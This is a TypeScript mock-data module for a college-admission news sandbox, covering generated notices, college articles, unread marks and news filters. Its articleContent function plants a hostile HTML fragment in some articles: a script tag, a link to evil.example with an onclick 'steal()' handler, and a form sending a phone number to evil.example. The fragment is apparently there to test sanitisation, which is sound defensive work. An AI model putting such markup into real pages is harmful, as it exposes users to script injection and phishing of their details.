// Admission news: the examination authorities' notices and the news of the
// colleges a user follows, with each user's unread marks, and the articles.
import { text, type Body } from '../envelope'
import { moduleState, type SandboxState } from '../state'
import { colleges, collegeById, FULL_COLLEGE_ID, type College } from './collegeData'

export interface NewsRow {
  id: number
  title: string
  publishtime: string
  province: string
  year: string
  type: string
  school_id?: number
}

const TYPES = ['报名通知', '填报通知', '重要通知']
const OTHER_PROVINCES = ['浙江', '广东', '江西']

function stamp(year: number, n: number): string {
  const month = String(12 - (n % 12)).padStart(2, '0')
  const day = String(1 + ((n * 7) % 27)).padStart(2, '0')
  return `${year}-${month}-${day} ${String(8 + (n % 10)).padStart(2, '0')}:30`
}

/** 45 notices of 福建 over this year and the last, then 15 of other provinces. */
export function authorityRows(now = new Date()): NewsRow[] {
  const thisYear = now.getFullYear()
  return Array.from({ length: 60 }, (_, n) => {
    const province = n < 45 ? '福建' : OTHER_PROVINCES[n % OTHER_PROVINCES.length]!
    const year = thisYear - (n % 3 === 2 ? 1 : 0)
    const type = TYPES[n % TYPES.length]!
    return {
      id: 1001 + n,
      title: `${province}省${year}年普通高校招生${type}（第${n + 1}号）`,
      publishtime: stamp(year, n),
      province,
      year: String(year),
      type,
    }
  })
}

/** 45 news rows spread over the followed colleges, newest first. */
export function collegeNewsRows(followed: number[], now = new Date()): NewsRow[] {
  const list = followed.map((id) => collegeById(id)).filter((c): c is College => c !== undefined)
  if (list.length === 0) return []
  const year = now.getFullYear()
  const topics = [
    '招生章程发布',
    '强基计划报名启动',
    '综合评价招生简章',
    '校园开放日预约',
    '录取结果查询开通',
  ]
  return Array.from({ length: 45 }, (_, n) => {
    const c = list[n % list.length]!
    return {
      id: 2001 + c.id * 100 + n,
      title: `${c.school}${year}年${topics[n % topics.length]}`,
      publishtime: stamp(year, n),
      province: c.province,
      year: String(year),
      type: '',
      school_id: c.id,
    }
  })
}

/** The articles a college detail lists: its charters and its latest news. */
export function collegeArticles(c: College): { zsjz: NewsRow[]; archives: NewsRow[] } {
  const year = new Date().getFullYear()
  const row = (id: number, title: string): NewsRow => ({
    id,
    title,
    publishtime: stamp(year, id % 30),
    province: c.province,
    year: String(year),
    type: '',
    school_id: c.id,
  })
  return {
    zsjz: [
      row(500000 + c.id * 10 + 1, `${c.school}${year}年本科招生章程`),
      row(500000 + c.id * 10 + 2, `${c.school}${year}年强基计划招生简章`),
      row(500000 + c.id * 10 + 3, `${c.school}${year - 1}年本科招生章程`),
    ],
    archives: [
      row(600000 + c.id * 10 + 1, `${c.school}${year}年各省录取分数线公布`),
      row(600000 + c.id * 10 + 2, `${c.school}举办${year}年校园开放日`),
      row(600000 + c.id * 10 + 3, `${c.school}${year}年招生咨询会安排`),
      row(600000 + c.id * 10 + 4, `${c.school}新增两个本科专业`),
    ],
  }
}

/** Every article the sandbox knows, by id. */
export function findArticle(id: string, followed: number[]): NewsRow | undefined {
  const all = [
    ...authorityRows(),
    ...collegeNewsRows(followed),
    ...colleges.flatMap((c) => {
      const a = collegeArticles(c)
      return [...a.zsjz, ...a.archives]
    }),
  ]
  return all.find((row) => String(row.id) === id)
}

/** An article's body: paragraphs, a picture, and for one college a script and a foreign link that must not survive. */
export function articleContent(row: NewsRow, origin: string): string {
  const picture = `${origin}/files/www/trnv/uploads/news/${encodeURIComponent(row.title.slice(0, 12))}.jpg`
  const unsafe =
    row.school_id === FULL_COLLEGE_ID || row.id === 1001
      ? '<script>alert("x")</script><p><a href="https://evil.example/login" onclick="steal()">点击领取志愿填报资料</a></p><form action="https://evil.example/"><input name="phone"></form>'
      : ''
  return (
    `<p>各位考生、家长：</p><p>${row.title}，现将有关事项通知如下。</p>` +
    `<p><img src="${picture}" style="width:100%"></p>` +
    '<ol><li>请考生按时登录官方平台查询。</li><li>逾期不再补办。</li></ol>' +
    unsafe +
    '<p>特此通知。</p>'
  )
}

// ---- unread marks -----------------------------------------------------------

/** user id → the ids of articles the user has read; nothing read means the seeded unread ones. */
type ReadState = Map<number, { read: Set<number>; allRead: boolean }>

const readState = (state: SandboxState): ReadState => moduleState(state, 'collegeNewsRead', () => new Map())

function marks(state: SandboxState, userId: number) {
  const all = readState(state)
  if (!all.has(userId)) all.set(userId, { read: new Set(), allRead: false })
  return all.get(userId)!
}

/** Unread at first: one row in three. */
export function isRead(state: SandboxState, userId: number, id: number): boolean {
  const m = marks(state, userId)
  return m.allRead || m.read.has(id) || id % 3 !== 0
}

export function markRead(state: SandboxState, userId: number, id: number): void {
  marks(state, userId).read.add(id)
}

export function markAllRead(state: SandboxState, userId: number): void {
  marks(state, userId).allRead = true
}

/** The rows a news request asks for: keyword and, for notices, province, year and type. */
export function filterNews(rows: NewsRow[], body: Body, withFilters: boolean): NewsRow[] {
  const search = text(body.search)
  const provinces = text(body.province_id).split(',').filter(Boolean)
  const year = text(body.year)
  const type = text(body.type)
  return rows.filter(
    (r) =>
      (search === '' || r.title.includes(search)) &&
      (!withFilters ||
        ((provinces.length === 0 || provinces.includes(r.province)) &&
          (year === '' || r.year === year) &&
          (type === '' || r.type === type))),
  )
}
